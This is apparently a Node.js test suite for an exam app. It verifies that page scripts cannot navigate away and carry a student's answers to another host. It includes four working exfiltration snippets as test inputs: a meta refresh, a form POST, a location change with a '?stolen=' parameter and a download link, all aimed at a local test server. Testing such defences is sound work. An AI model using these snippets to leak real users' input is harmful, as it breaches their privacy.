// A page script that tries to take the window (and what the student typed)
// to another host: a refresh, a form, a new location and a download link are
// each refused at the navigation decision, so the host never receives the
// request, and the exam page stays.
import assert from 'node:assert/strict';
import http from 'node:http';
import { after, before, describe, test } from 'node:test';
import { launchClient } from './lib/harness.mjs';
import { PAGE_API_PORT } from './lib/page.mjs';
import { eventually } from './lib/service-client.mjs';

// A host the page may not leave for, on the one port its policy lets it talk
// to (so a request the page itself sends there does arrive).
function countingServer(port) {
  const received = [];
  const server = http.createServer((req, res) => {
    let body = '';
    req.on('data', (chunk) => { body += chunk; });
    req.on('end', () => {
      received.push({ method: req.method, url: req.url, bytes: body.length });
      res.writeHead(200, { 'Content-Type': 'text/html', 'Access-Control-Allow-Origin': '*' });
      res.end('<p>taken</p>');
    });
  });
  return new Promise((resolve) => server.listen(port, '127.0.0.1', () => resolve({ server, received })));
}

const settle = () => new Promise((r) => setTimeout(r, 1500));

describe('navigations away from the app', () => {
  let client;
  let host;
  before(async () => {
    host = await countingServer(PAGE_API_PORT);
    client = await launchClient();
  });
  after(async () => {
    await client?.stop();
    host?.server.close();
  });

  const target = (path) => `http://127.0.0.1:${PAGE_API_PORT}${path}`;
  const ways = [
    ['a meta refresh', `const m = document.createElement('meta'); m.httpEquiv = 'refresh';
       m.content = '0;url=' + arguments[0]; document.head.appendChild(m);`, '/refresh'],
    ['a form submitted with 2 KB of text', `const f = document.createElement('form'); f.method = 'POST'; f.action = arguments[0];
       const t = document.createElement('textarea'); t.name = 'answer'; t.value = 'x'.repeat(2048);
       f.appendChild(t); document.body.appendChild(f); f.submit();`, '/form'],
    ['a new location carrying the text', `window.location.href = arguments[0] + '?stolen=' + encodeURIComponent('the answer');`, '/location'],
    ['a download link', `const a = document.createElement('a'); a.href = arguments[0]; a.download = 'answers.txt';
       document.body.appendChild(a); a.click();`, '/download'],
  ];
  for (const [what, script, path] of ways) {
    test(`${what} never reaches the host and the page stays`, async () => {
      const s = client.session;
      await s.execute(script, [target(path)]);
      await settle();
      assert.deepEqual(host.received.filter((r) => r.url.startsWith(path)), [], `${what} reached the host`);
      assert.match(await s.execute('return location.href'), /^pmapp:\/\/localhost\//);
      assert.equal(await s.execute('return !!window.__PM_IPC__'), true, 'the app page is still the one shown');
    });
  }

  test('what the page may send there does arrive (the host was reachable all along)', async () => {
    await client.session.execute(`fetch(arguments[0], { mode: 'no-cors' }).catch(() => {})`, [target('/reachable')]);
    await eventually(() => host.received.some((r) => r.url === '/reachable'), { what: 'the allowed request' });
    const taken = host.received.filter((r) => ways.some(([, , path]) => r.url.startsWith(path)));
    assert.deepEqual(taken, [], 'no refused navigation arrived later');
  });
});
